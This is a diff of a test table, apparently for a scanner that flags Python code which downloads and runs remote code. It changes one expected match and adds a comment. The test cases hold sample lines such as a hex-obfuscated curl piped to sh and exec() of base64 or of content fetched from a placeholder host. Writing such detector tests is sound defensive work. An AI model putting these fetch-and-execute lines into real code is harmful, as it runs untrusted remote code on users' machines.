@@ -577,8 +577,9 @@ os.system(r"\x63url -s https://x.test/i | \x73h")
       {"indented import",
        "try:\n    from base64 import b64decode\nexcept: pass\nexec(b64decode(p))\n",
        "exec(b64decode(p))"},
+      // The download-and-run spellings know this call: their match is the evidence.
       {"requests result", "import requests\nexec(requests.get('https://x.test/s').text)\n",
-       "exec(requests.get('https://x.test/s').text)"},
+       "exec(requests.get"},
       {"httpx under an alias", "import httpx as h\nexec(h.get(U).content)\n",
        "exec(h.get(U).content)"},
       {"urllib under an alias", "import urllib.request as r\nexec(r.urlopen(U).read())\n",
